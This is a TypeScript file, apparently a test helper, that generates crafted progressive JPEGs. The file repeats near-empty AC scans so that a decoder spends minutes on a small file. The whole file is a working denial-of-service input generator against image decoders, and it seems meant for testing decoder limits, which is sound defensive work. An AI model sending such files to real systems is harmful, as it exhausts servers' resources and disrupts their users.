// Pictures no camera makes, built byte by byte: what an attacker sends to make a decoder work for
// minutes on a small file.

function segment(marker: number, payload: number[]): number[] {
  const length = payload.length + 2;
  return [0xff, marker, length >> 8, length & 0xff, ...payload];
}

/** Packs bits (most significant first) into bytes, padding the last one with ones, with 0xFF stuffed. */
function packBits(bits: number[]): number[] {
  const out: number[] = [];
  for (let i = 0; i < bits.length; i += 8) {
    let byte = 0;
    for (let k = 0; k < 8; k++) byte = (byte << 1) | (i + k < bits.length ? bits[i + k] : 1);
    out.push(byte);
    if (byte === 0xff) out.push(0);
  }
  return out;
}

const bitsOf = (value: number, count: number) =>
  Array.from({ length: count }, (_, k) => (value >> (count - 1 - k)) & 1);

/**
 * A progressive grey JPEG of `side` x `side` pixels: one DC scan, then `acScans` scans of the AC
 * band that each say "every block is empty" in a few bytes (runs of end-of-band). Each scan makes
 * the decoder go over every block of the picture once more.
 */
export function manyScanJpeg(side: number, acScans: number): Buffer {
  const blocks = Math.ceil(side / 8) ** 2;
  const head = [
    0xff,
    0xd8,
    ...segment(0xdb, [0x00, ...Array<number>(64).fill(1)]),
    ...segment(0xc2, [8, side >> 8, side & 0xff, side >> 8, side & 0xff, 1, 1, 0x11, 0]),
    // DC table 0: one code, "0", for a difference of category 0.
    ...segment(0xc4, [0x00, 1, ...Array<number>(15).fill(0), 0x00]),
    // AC table 0: "0" for a run of 2^14 + 14 bits of empty blocks, "10" for 2^3 + 3 bits.
    ...segment(0xc4, [0x10, 1, 1, ...Array<number>(14).fill(0), 0xe0, 0x30]),
  ];
  const dc = [...segment(0xda, [1, 1, 0x00, 0, 0, 0]), ...packBits(Array<number>(blocks).fill(0))];
  const acBits: number[] = [];
  for (let left = blocks; left > 0;) {
    if (left >= 1 << 14) {
      const run = Math.min(left, (1 << 15) - 1);
      acBits.push(0, ...bitsOf(run - (1 << 14), 14));
      left -= run;
    } else {
      const r = 31 - Math.clz32(left);
      // Only two run lengths have codes here: the rest of a small picture is sent as runs of 8 to 15.
      const run = r >= 3 ? Math.min(left, 15) : left;
      acBits.push(1, 0, ...bitsOf(Math.max(0, run - 8), 3));
      left -= run;
    }
  }
  const ac = [...segment(0xda, [1, 1, 0x00, 1, 63, 0]), ...packBits(acBits)];
  const parts: Buffer[] = [Buffer.from(head), Buffer.from(dc)];
  const acBuf = Buffer.from(ac);
  for (let i = 0; i < acScans; i++) parts.push(acBuf);
  parts.push(Buffer.from([0xff, 0xd9]));
  return Buffer.concat(parts);
}
